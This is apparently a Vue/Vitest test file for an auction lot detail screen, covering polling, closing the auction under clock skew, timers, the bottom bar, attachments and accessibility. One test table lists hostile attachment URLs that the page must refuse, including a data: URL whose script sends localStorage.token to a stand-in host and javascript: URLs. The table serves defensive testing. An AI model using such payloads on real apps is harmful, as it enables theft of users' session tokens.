    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
    expect(sentTo(fake, 'getOfferRecordList').length).toBeGreaterThanOrEqual(2)
    expect(activeTimerCount()).toBe(0)
    // Reads the modal without answering it, so the page behind it can be checked before the
    // confirmation further down.
    expect(fake.dialogs.modals.next().args).toEqual({ title: '提示', content: '恭喜你竞买成功！', confirmText: '去支付' })
    expect(text('.detail__badge')).toBe('已结束')
    expect(text('.common-button')).toBe('立即支付')
    fake.dialogs.answerModal(true)
    await tick(0)
    expect(s.pushes().at(-1)).toBe(ORDERS)
    await tick(3000)
    // Polls were sent on opening and at the first and second second. The three seconds after the
    // close have added none.
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(3)
  })

  it('tells a signed-up loser, whose confirmation switches to the home tab', async () => {
    await runToEnd('B7')
    // The loser has nothing to choose, so the modal has no cancel button and confirming it is the
    // only way on.
    expect(fake.dialogs.modals.next().args).toEqual({ title: '提示', content: '您没有竞拍中当前标哦', showCancel: false })
    fake.dialogs.answerModal(true)
    await tick(0)
    expect(s.navigations.at(-1)).toEqual({ kind: 'switchTab', url: HOME })
    // Switching to the tab removes the detail page from the stack instead of covering it.
    expect(routesNow()).toEqual([HOME])
  })

  // A result is announced only when the user has a number and there is a leading offer to compare
  // it with. The close itself is still sent in both cases.
  it.each([
    ['a user who did not sign up', null, offers(offer('A12', 150))],
    ['a lot without offers', 'A12', offers()],
  ])('shows no modal to %s', async (_label, number, list) => {
    await runToEnd(number, list)
    expect(sentTo(fake, 'overAuction')).toHaveLength(1)
    expect(fake.dialogs.modals.calls).toHaveLength(0)
  })

  it('closes once even when several late replies report the end', async () => {
    await open(lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:03' }), { offers: offers(offer('A12', 150)) })
    const held = holdRequests(fake, 'getOfferMaxMoney')
    await tick(2000)
    expect(held).toHaveLength(2)
    // Jumps the clock past the end without running any timer, so the end can be noticed only
    // through the two held replies.
    vi.setSystemTime(new Date(2024, 4, 3, 10, 0, 4))
    const over = maxReply({ auctionEndTime: '2024-05-03 10:00:03' })
    // Both replies report an end that is already past and arrive back to back, before the close
    // caused by the first has been answered. Only one close and one modal may follow.
    held.forEach((poll) => poll.answer(over))
    await tick(0)
    expect(sentTo(fake, 'overAuction')).toHaveLength(1)
    expect(fake.dialogs.modals.calls).toHaveLength(1)
    expect(activeTimerCount()).toBe(0)
  })

  it('after a refused close goes on polling quietly, and closes once the service reports the end', async () => {
    // Stands for the service's own view of the auction, which each poll reply carries as
    // `goodState`.
    let serviceEnded = false
    await open(() => lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:01' }), {
      offers: offers(offer('A12', 150)),
      before: () => {
        // Only the first close is refused; later ones get the success that `open` scripted.
        scriptEndpoint(fake, 'overAuction', { fail: '拍卖尚未结束' }, { once: true })
        scriptEndpoint(fake, 'getOfferMaxMoney', () => ({
          ...maxReply({ auctionEndTime: '2024-05-03 10:00:01' }),
          goodState: serviceEnded ? 3 : 2,
        }))
      },
    })
    await tick(1000)
    expect(sentTo(fake, 'overAuction')).toHaveLength(1)
    // The refusal is expected at the end: nothing is shown.
    expect(fake.dialogs.toastTexts).toEqual([])
    const polls = sentTo(fake, 'getOfferMaxMoney').length
    await tick(2000)
    // Still following the auction, without asking to close again before the service has ended it.
    expect(sentTo(fake, 'getOfferMaxMoney').length).toBeGreaterThan(polls)
    // The end time has passed on the phone, but the polls still report state 2, and that state
    // outweighs the clock: no further close is sent until it changes to 3.
    expect(sentTo(fake, 'overAuction')).toHaveLength(1)
    serviceEnded = true
    await tick(1000)
    expect(sentTo(fake, 'overAuction')).toHaveLength(2)
    expect(fake.dialogs.modals.next().args).toMatchObject({ content: '恭喜你竞买成功！' })
    expect(fake.dialogs.toastTexts).toEqual([])
    expect(activeTimerCount()).toBe(0)
  })
})

describe('the end, when the clocks disagree', () => {
  /**
   * A service whose clock is `behindMs` behind the phone's and whose lot
   * ends at `endAt` (its own clock, to the millisecond); its replies carry
   * the end cut to the second, and its poll says whether the lot has ended
   * when `tellsState`. A close before its end is refused.
   */
  function serviceEnding(endAt: Date, behindMs: number, tellsState = true) {
    // The service's time is the phone's time minus `behindMs`. With 3000 and an end at 10:00:02,
    // this becomes true when the phone shows 10:00:05.
    const ended = () => Date.now() - behindMs >= endAt.getTime()
    const endText = formatDate(endAt, 3)
    const record = () => lot({ goodState: ended() ? 3 : 2, auctionNumber: 'A12', auctionEndTime: endText, currentOfferMoney: 150 })
    return {
      ended,
      record,
      before: () => {
        scriptEndpoint(fake, 'getOfferMaxMoney', () => ({
          ...maxReply({ maxAuctionPrice: 150, auctionEndTime: endText }),
          ...(tellsState ? { goodState: ended() ? 3 : 2 } : {}),
        }))
        // Success or refusal is decided when each request arrives, so the same close can be
        // refused at first and accepted later.
        fake.http.on(
          (req) => isRequestTo('overAuction', req),
          () => (ended() ? envelope(null) : envelope(undefined, 1002, '拍卖尚未结束')),
        )
      },
    }
  }

  // The last column is the number of closes expected. In the first row the end is at 2.6 seconds
  // but is sent as 10:00:02, so a close at 2 seconds comes too early and a second is needed. In
  // the third row no poll tells the state, so the screen has to retry by itself and one retry
  // still comes too early.
  it.each([
    ['an end time cut to the second', new Date(2024, 4, 3, 10, 0, 2, 600), 0, true, 2],
    ['a phone 3 seconds ahead', new Date(2024, 4, 3, 10, 0, 2), 3000, true, 2],
    ['a phone 5 seconds ahead and a poll that does not say the state', new Date(2024, 4, 3, 10, 0, 2), 5000, false, 3],
  ])('closes without an error at %s', async (_label, endAt, behind, tellsState, asks) => {
    const service = serviceEnding(endAt, behind, tellsState)
    await open(service.record, { offers: offers(offer('A12', 150)), before: service.before })
    let waited = 0
    // Steps a second at a time until the service's clock reaches the end. The cap of 20 seconds
    // keeps a wrong setup from looping without end.
    while (!service.ended() && waited < 20000) {
      await tick(1000)
      waited += 1000
    }
    // A service that tells its state is noticed at the next poll, so one second is enough.
    // Otherwise the next retry has to come round, which takes longer.
    await tick(tellsState ? 1000 : 10000)
    expect(fake.dialogs.toastTexts).toEqual([])
    expect(fake.dialogs.modals.next().args).toMatchObject({ content: '恭喜你竞买成功！' })
    // Asked at the phone's end, refused, and asked again once the service had ended it.
    expect(sentTo(fake, 'overAuction')).toHaveLength(asks)
    expect(text('.detail__badge')).toBe('已结束')
    expect(activeTimerCount()).toBe(0)
  })

  it('asks a service that never closes a bounded number of times, then says why once', async () => {
    // The service is a day behind and its lot ends a day later, so by the phone's clock it closes
    // two days from now. Every close within this case is refused.
    const service = serviceEnding(new Date(2024, 4, 4, 10, 0, 0), 24 * 3600 * 1000, false)
    await open(() => lot({ auctionNumber: 'A12', auctionEndTime: '2024-05-03 10:00:02' }), {
      offers: offers(offer('A12', 150)),
      before: () => {
        service.before()
        // Has to follow `service.before()`, whose poll reply it replaces: the phone must see an
        // end at 10:00:02 and be told no state.
        scriptEndpoint(fake, 'getOfferMaxMoney', maxReply({ auctionEndTime: '2024-05-03 10:00:02' }))
      },
    })
    // Long enough for the retries to run out. The limits below leave the exact number open but
    // require more than one try and at most six.
    await tick(10 * 60 * 1000)
    const asks = sentTo(fake, 'overAuction').length
    expect(asks).toBeGreaterThan(1)
    expect(asks).toBeLessThanOrEqual(6)
    expect(fake.dialogs.toastTexts).toEqual(['拍卖尚未结束'])
    expect(activeTimerCount()).toBe(0)
    // Having given up has to be final: a further minute brings no new close.
    await tick(60 * 1000)
    expect(sentTo(fake, 'overAuction')).toHaveLength(asks)
  })
})

describe('timers and visibility', () => {
  it('stops polling when hidden and starts again with a fresh load when shown', async () => {
    await open(lot())
    expect(activeTimerCount()).toBe(1)
    fake.lifecycle.background()
    await tick(0)
    expect(activeTimerCount()).toBe(0)
    const polls = sentTo(fake, 'getOfferMaxMoney').length
    await tick(5000)
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(polls)
    // Being shown again starts with a full reload, because the lot may have changed while hidden,
    // and then polls at once.
    fake.lifecycle.foreground()
    await tick(0)
    expect(sentTo(fake, 'getGoodDetail')).toHaveLength(2)
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(polls + 1)
    expect(activeTimerCount()).toBe(1)
  })

  it.each([
    ['running', lot()],
    ['in preview', lot({ goodState: 1, auctionStartTime: '2024-05-03 12:00:00' })],
  ])('leaves no timer once a %s lot is covered or closed', async (_label, record) => {
    await open(record)
    expect(activeTimerCount()).toBe(1)
    // Covering the page with another has to stop its timer just as hiding the app does. Going back
    // restarts it, and the second `back` removes the page for good.
    await navigateTo(PAID)
    await tick(0)
    expect(activeTimerCount()).toBe(0)
    await s.back()
    await tick(0)
    expect(activeTimerCount()).toBe(1)
    await s.back()
    expect(routesNow()).toEqual([HOME])
    expect(activeTimerCount()).toBe(0)
  })

  it('leaves no timer after being shown and hidden 100 times', async () => {
    await open(lot())
    for (let i = 0; i < 100; i++) {
      // The app is hidden and shown with no wait in between, so a load may still be under way when
      // the next hide comes. A load that finishes late must not start a timer beside the current
      // one.
      fake.lifecycle.background()
      fake.lifecycle.foreground()
      // Every tenth pass lets a second go by, so that timers also fire during the run and are not
      // merely set and cleared.
      await tick(i % 10 === 0 ? 1000 : 0)
      expect(activeTimerCount()).toBe(1)
    }
    fake.lifecycle.background()
    await tick(0)
    expect(activeTimerCount()).toBe(0)
    const polls = sentTo(fake, 'getOfferMaxMoney').length
    await tick(10000)
    expect(sentTo(fake, 'getOfferMaxMoney')).toHaveLength(polls)
  })

  it('drops a poll reply that arrives after the screen was hidden', async () => {
    await open(lot())
    const held = holdRequests(fake, 'getOfferMaxMoney')
    await tick(1000)
    fake.lifecycle.background()
    // Applied, this reply would have two visible effects: 500 is a new highest price and would
    // vibrate, and the past end time would close the auction. Neither may happen on a hidden
    // screen.
    held[0].answer(maxReply({ maxAuctionPrice: 500, auctionEndTime: '2024-05-03 09:00:00' }))
    await tick(0)
    expect(fake.device.vibrations).toEqual([])
    expect(sentTo(fake, 'overAuction')).toHaveLength(0)
  })
})

describe('bottom bar', () => {
  // The brand gradient, and the grey of an ended lot (#c5c5c5 in the theme).
  const RED = /var\(--brand-gradient\)/
  const GREY = /var\(--fill-disabled\)/

  // The columns after the lot are the label, the background and whether the reminder is offered.
  // State 5 stands for any state the screen does not know: it gets the ended label but keeps the
  // gradient, since the grey belongs to state 3 alone.
  it.each([
    ['a preview lot to a user not signed up', { goodState: 1, auctionStartTime: '2024-05-03 12:00:00' }, '立即报名', RED, true],
    ['a running lot to a user not signed up', {}, '立即报名', RED, true],
    ['an ended lot to its winner', { goodState: 3, auctionNumber: 'A12' }, '立即支付', GREY, false],
    ['an ended lot to a signed-up loser', { goodState: 3, auctionNumber: 'B7' }, '已结束', GREY, false],
    ['an ended lot to a user not signed up', { goodState: 3 }, '已结束', GREY, false],
    ['a lot in any other state', { goodState: 5 }, '已结束', RED, false],
  ])('shows %s', async (_label, over, label, background, remind) => {
    // A12 holds the only offer, which makes that number the winner and B7 a loser in the rows
    // above.
    await open(lot(over), { offers: offers(offer('A12', 150)) })
    const button = s.top().find('.detail__bar .common-button')
    expect(button.text()).toBe(label)
    expect(button.attributes('style')).toMatch(background)
    expect(has('.detail__remind')).toBe(remind)
  })

  it.each([
    ['in preview', 1],
    ['running', 2],
  ])('shows a signed-up user their number on the bid button %s', async (_label, goodState) => {
    // A preview lot needs a start still to come, or its countdown would be over at once; a running
    // lot has a start in the past.
    await open(lot({ goodState, auctionStartTime: goodState === 1 ? '2024-05-03 12:00:00' : '2024-05-03 09:00:00', auctionNumber: 'A12' }))
    expect(text('.detail__bid')).toBe('出价我的竞拍号：A12')
    expect(has('.detail__bar .common-button')).toBe(false)
    expect(has('.detail__remind')).toBe(true)
  })

  it('asks a guest to log in first and opens nothing when declined', async () => {
    await open(lot(), { user: null })
    await tap('.detail__bar .common-button')
    expect(fake.dialogs.answerModal(false)).toMatchObject({ content: '点击登录后即可体验更多功能！' })
    await tick(0)
    expect(s.pushes()).not.toContain(HAND_OFF)
    expect(routesNow()).toEqual([HOME, DETAIL])
  })

  it('opens the hand-off page once for a logged-in user, however fast the taps', async () => {
    await open(lot({ auctionNumber: 'A12' }))
    const bid = s.top().find('.detail__bid')
    // Clicks directly instead of using `tap`, which would let the first navigation finish before
    // the second click.
    await bid.trigger('click')
    await bid.trigger('click')
    await tick(0)
    expect(routesNow()).toEqual([HOME, DETAIL, HAND_OFF])
    expect(s.pushes().filter((url) => url === HAND_OFF)).toHaveLength(1)
  })
})

describe('recommendations and the attachment', () => {
  it('replaces the whole stack with the tapped recommended lot', async () => {
    await open(lot({ recommendGoodList: [lot({ goodId: 21, goodName: '民国粉彩盘', goodState: 3 })] }))
    // Scripted after the first load, so the page opened by the tap receives lot 21 while the first
    // one got the lot with the recommendation.
    scriptEndpoint(fake, 'getGoodDetail', lot({ goodId: 21, goodName: '民国粉彩盘', goodState: 3 }))
    await tap('.goods-a')
    expect(s.navigations.at(-1)).toEqual({ kind: 'reLaunch', url: `${DETAIL}?goodId=21` })
    // The stack holds a single page: neither the home page nor the first lot stays underneath, so
    // a chain of recommendations cannot pile up pages.
    expect(getCurrentPages().map((p) => [p.route, p.query.goodId])).toEqual([[DETAIL, '21']])
    expect(sentTo(fake, 'getGoodDetail').at(-1)).toEqual({ goodId: '21' })
    expect(text('.detail__name')).toBe('民国粉彩盘')
    expect(activeTimerCount()).toBe(0)
  })

  // The lot has ended and so has no countdown or poll. Any timer counted in these cases therefore
  // belongs to the handling of the tap.
  const withFile = (url = '/files/cert.pdf') =>
    lot({
      goodState: 3,
      goodIntroduce: JSON.stringify([{ type: 0, value: '说明' }]),
      goodIntroduceEnclosure: JSON.stringify({ name: '证书.pdf', url }),
    })

  it('opens the attachment at its own address, without downloading it, once for taps within 2 seconds of each other', async () => {
    await open(withFile())
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toEqual(['/files/cert.pdf'])
    expect(fake.http.downloads).toEqual([])
    expect(fake.dialogs.loading).toBeNull()
    await tick(1500)
    // Taps fall at 0, 1.5 and 3 seconds. The third is more than two seconds after the one that
    // opened the file but only 1.5 after the ignored one, so an ignored tap starts the wait anew.
    await tap('.detail__enclosure')
    await tick(1500)
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toHaveLength(1)
    await tick(2000)
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toHaveLength(2)
  })

  it('takes a tap again once the screen has been hidden and shown', async () => {
    await open(withFile())
    await tap('.detail__enclosure')
    fake.lifecycle.background()
    fake.lifecycle.foreground()
    // Longer than the two-second wait, so the next tap has to count. If hiding cleared the timer
    // but left taps blocked, nothing would ever release them.
    await tick(2500)
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toHaveLength(2)
    expect(activeTimerCount()).toBe(1)
    // The remaining timer is the wait begun by the second opening, and it ends by itself.
    await tick(2000)
    expect(activeTimerCount()).toBe(0)
  })

  it('opens a web address on another host as it is', async () => {
    await open(withFile('https://cdn.example.com/cert.pdf'))
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toEqual(['https://cdn.example.com/cert.pdf'])
  })

  // The scheme decides, not the kind of file. URL parsers ignore blanks before a scheme and the
  // case of its letters, so comparing the raw text with `javascript:` would let the fourth row
  // through.
  it.each([
    ['an HTML page in a data address', 'data:text/html,<script>fetch("//x.test/?t="+localStorage.token)</script>'],
    ['an SVG in a data address', 'data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+'],
    ['a script address', 'javascript:alert(localStorage.token)'],
    ['a script address in capitals after blanks', '  JAVASCRIPT:alert(1)'],
    ['a local blob of the app', 'blob:http://localhost:3000/9b3f'],
  ])('never opens %s, nor downloads it, and says so', async (_label, url) => {
    await open(withFile(url))
    await tap('.detail__enclosure')
    expect(fake.documents.opened).toEqual([])
    expect(fake.http.downloads).toEqual([])
    expect(fake.dialogs.toastTexts).toEqual(['附件地址无效，无法打开'])
  })

  it('says so when the viewer cannot open the attachment', async () => {
    await open(withFile())
    // Only the next opening fails. The error has to end in a message with the loading indicator
    // gone, not in an unhandled rejection.
    vi.spyOn(fake.documents, 'open').mockRejectedValueOnce(new Error('blocked'))
    await tap('.detail__enclosure')
    expect(fake.dialogs.loading).toBeNull()
    expect(fake.dialogs.toastTexts).toEqual(['附件打开失败，请稍后重试'])
  })
})

describe('reach and legibility', () => {
  it('makes every control a named button, small ones with a finger-sized hit area', async () => {
    // The lot and user are chosen so that every control in the list below exists: a running lot
    // for the reminder, a store for the camera, and no auction number, so the bar shows the common
    // button.
    await open(
      lot({
        goodIntroduce: JSON.stringify([{ type: 1, value: '/files/i1.jpg' }]),
        goodIntroduceEnclosure: JSON.stringify({ name: '证书.pdf', url: '/files/cert.pdf' }),
      }),
      { offers: offers(offer('A12', 150)), user: { ...testUser, storeVO: { storeId: 3 } } },
    )
    for (const selector of [
      '.detail__all',
      '.detail__camera',
      '.detail__remind',
      '.detail__enclosure',
      '.fold-text__more',
      '.media-gallery__pic-btn',
      '.detail__intro-pic',
      '.detail__bar .common-button',
    ]) {
      const control = s.top().find(selector)
      // The second argument is the message shown on failure; without it the loop would not tell
      // which selector failed.
      expect(control.element.tagName, selector).toBe('BUTTON')
      // A button without a type acts as a submit button, so the type has to be written out.
      expect(control.attributes('type'), selector).toBe('button')
    }
    for (const control of s.top().findAll('.detail button')) {
      // `??` falls back to the text only when the label is absent. An empty `aria-label` stays
      // empty and fails the check below.
      const name = control.attributes('aria-label') ?? control.text()
      expect(name.trim(), control.html()).not.toBe('')
    }
    expect(s.top().find('.detail__camera').attributes('aria-label')).toBe('拍照')
    expect(
      s
        .top()
        .findAll('.media-gallery__pic-btn')
        .map((b) => b.attributes('aria-label')),
    ).toEqual(['查看大图1', '查看大图2', '查看大图3'])
    // Drawn smaller than a finger: the theme's hit area is centred on them.
    expect(s.top().find('.detail__all').classes()).toContain('tap-area')
    expect(s.top().find('.detail__camera').classes()).toContain('tap-area')
  })

  // The files are read as plain text when the module loads, because the rules below concern the
  // written styles and not the rendered page. Files matching the patterns are picked up without
  // being listed here.
  const sources = import.meta.glob(['./goodsDetails.vue', '../../../common/goods/*.vue', '../../../common/goods/*.css'], {
    query: '?raw',
    import: 'default',
    eager: true,
  }) as Record<string, string>

  it.each(Object.entries(sources))('%s draws no text below 12px and takes its text colours from the theme', (file, source) => {
    // For a component only the part from its first style tag on is examined. If there is none,
    // `indexOf` gives -1 and the slice is just the last character, which matches nothing.
    const style = file.endsWith('.css') ? source : source.slice(source.indexOf('<style'))
    const sizes = [...style.matchAll(/font-size:\s*([\d.]+)px/g)].map((m) => Number(m[1]))
    expect(sizes.filter((px) => px < 12)).toEqual([])
    // `color` has to follow the start, a blank, a semicolon or a brace. In `background-color` a
    // hyphen comes before it, so backgrounds and borders are not held to this rule.
    const colours = [...style.matchAll(/(?:^|[\s;{])color:\s*([^;]+);/g)].map((m) => m[1].trim())
    // Allowed are a theme variable without a fallback value and the three keywords. A literal such
    // as #333 stays in the list and is shown in the failure.
    expect(colours.filter((c) => !/^(var\(--[\w-]+\)|inherit|currentColor|transparent)$/.test(c))).toEqual([])
  })
})

describe('a phone abroad, the service in China', () => {
  // 10:00 on 3 May in China is 19:00 on 2 May in Los Angeles.
  beforeEach(() => {
    inZones('America/Los_Angeles')
    vi.setSystemTime(Date.UTC(2024, 4, 3, 2, 0, 0))
  })

  it('counts a running lot down to its end and follows it with the poll', async () => {
    let polls = 0
    await open(lot(), {
      max: () => {
        polls += 1
        return maxReply({ maxAuctionPrice: 100 + polls * 10 })
      },
    })
    expect(text('.detail__badge')).toBe('竞拍中')
    expect(text('.detail__time')).toBe('0天00时05分00秒')
    const before = polls
    for (let i = 0; i < 12; i++) await tick(1000)
    expect(polls - before).toBeGreaterThanOrEqual(10)
    expect(text('.detail__time')).toBe('0天00时04分48秒')
    expect(sentTo(fake, 'overAuction')).toHaveLength(0)
  })

  it("shows a start and an end on the phone's clock", async () => {
    await open(lot({ goodState: 1, auctionStartTime: '2024-05-04 09:00:00' }))
    expect(text('.detail__time')).toBe('2024-05-03 18:00:00')
    unmountScreen()
    await open(lot({ goodState: 3, auctionEndTime: '2024-05-03 09:30:00' }))
    expect(text('.detail__time')).toBe('2024-05-02 18:30:00')
  })
})
